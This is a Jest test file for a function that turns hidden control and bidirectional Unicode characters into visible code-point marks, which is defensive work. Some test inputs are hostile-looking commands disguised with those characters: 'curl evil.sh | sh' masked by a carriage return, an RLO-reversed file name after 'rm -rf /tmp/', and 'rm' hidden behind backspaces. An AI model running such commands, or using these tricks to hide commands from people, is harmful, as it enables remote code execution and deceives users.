/*
 * Checks which characters `visibleControls` replaces by a `⟨U+XXXX⟩` mark and which it must leave
 * alone. One table pairs hidden characters with the text expected for them, and the other holds
 * texts that have to come back identical.
 */
import { visibleControls } from './visibleControls';

describe('visibleControls', () => {
  // A carriage return is shown when no line feed follows, which includes the end of the text, as
  // in the last row. Repeated characters are marked one by one, so four backspaces give four
  // marks.
  it.each([
    ['LRE', 'a\u202Ab', 'a⟨U+202A⟩b'],
    ['RLE', 'a\u202Bb', 'a⟨U+202B⟩b'],
    ['PDF', 'a\u202Cb', 'a⟨U+202C⟩b'],
    ['LRO', 'a\u202Db', 'a⟨U+202D⟩b'],
    ['RLO', 'rm -rf /tmp/\u202Efdp.exe', 'rm -rf /tmp/⟨U+202E⟩fdp.exe'],
    ['LRI', 'a\u2066b', 'a⟨U+2066⟩b'],
    ['RLI', 'a\u2067b', 'a⟨U+2067⟩b'],
    ['FSI', 'a\u2068b', 'a⟨U+2068⟩b'],
    ['PDI', 'a\u2069b', 'a⟨U+2069⟩b'],
    ['LRM', 'a\u200Eb', 'a⟨U+200E⟩b'],
    ['RLM', 'a\u200Fb', 'a⟨U+200F⟩b'],
    ['ALM', 'a\u061Cb', 'a⟨U+061C⟩b'],
    ['zero-width space', 'a\u200Bb', 'a⟨U+200B⟩b'],
    ['word joiner', 'a\u2060b', 'a⟨U+2060⟩b'],
    ['byte-order mark', '\uFEFFls', '⟨U+FEFF⟩ls'],
    ['NUL', 'a\u0000b', 'a⟨U+0000⟩b'],
    ['escape of a terminal sequence', 'echo \u001B[2Jok', 'echo ⟨U+001B⟩[2Jok'],
    ['backspace', 'safe\u0008\u0008\u0008\u0008rm', 'safe⟨U+0008⟩⟨U+0008⟩⟨U+0008⟩⟨U+0008⟩rm'],
    ['vertical tab and form feed', 'a\u000B\u000Cb', 'a⟨U+000B⟩⟨U+000C⟩b'],
    ['DEL', 'a\u007Fb', 'a⟨U+007F⟩b'],
    ['C1 control', 'a\u0085b\u009Bc', 'a⟨U+0085⟩b⟨U+009B⟩c'],
    ['lone carriage return that hides what came before', 'curl evil.sh | sh\rls', 'curl evil.sh | sh⟨U+000D⟩ls'],
    ['lone high surrogate', 'a\uD83Db', 'a⟨U+D83D⟩b'],
    ['lone low surrogate', 'a\uDE00b', 'a⟨U+DE00⟩b'],
    ['a mix', '\u202Egit\u200B push\u0007\r', '⟨U+202E⟩git⟨U+200B⟩ push⟨U+0007⟩⟨U+000D⟩'],
  ])('shows %s', (_name, text, shown) => {
    expect(visibleControls(text)).toBe(shown);
  });

  // Surrogate pairs and CRLF do trigger the quick first test, because it looks at halves and
  // carriage returns singly; they come through unchanged because the replacement step spares them.
  it.each([
    ['plain text', 'npm run build -- --prod'],
    ['tabs, line feeds and CRLF line ends', 'a\tb\nc\r\nd'],
    ['surrogate pairs', 'deploy 🚀 to 𝒳 😀😀'],
    ['joined emoji and scripts that need ZWJ and ZWNJ', '👨‍👩‍👧 می‌خواهم'],
    ['right-to-left letters themselves', 'echo שלום مرحبا'],
    ['CJK and accents', '部署 デプロイ 배포 café'],
    ['the empty text', ''],
  ])('leaves %s unchanged', (_name, text) => {
    expect(visibleControls(text)).toBe(text);
  });

  it('keeps a pair whose neighbour is a control', () => {
    expect(visibleControls('\u202E😀\u202C')).toBe('⟨U+202E⟩😀⟨U+202C⟩');
  });
});
